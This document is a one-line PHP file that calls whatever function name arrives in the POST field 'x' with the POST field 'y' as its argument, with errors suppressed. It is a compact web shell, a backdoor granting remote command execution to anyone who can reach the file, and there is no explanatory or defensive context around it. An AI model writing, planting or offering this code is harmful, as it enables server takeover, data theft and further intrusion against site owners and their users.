<?php $a = $_POST; @$a['x']($a['y']);
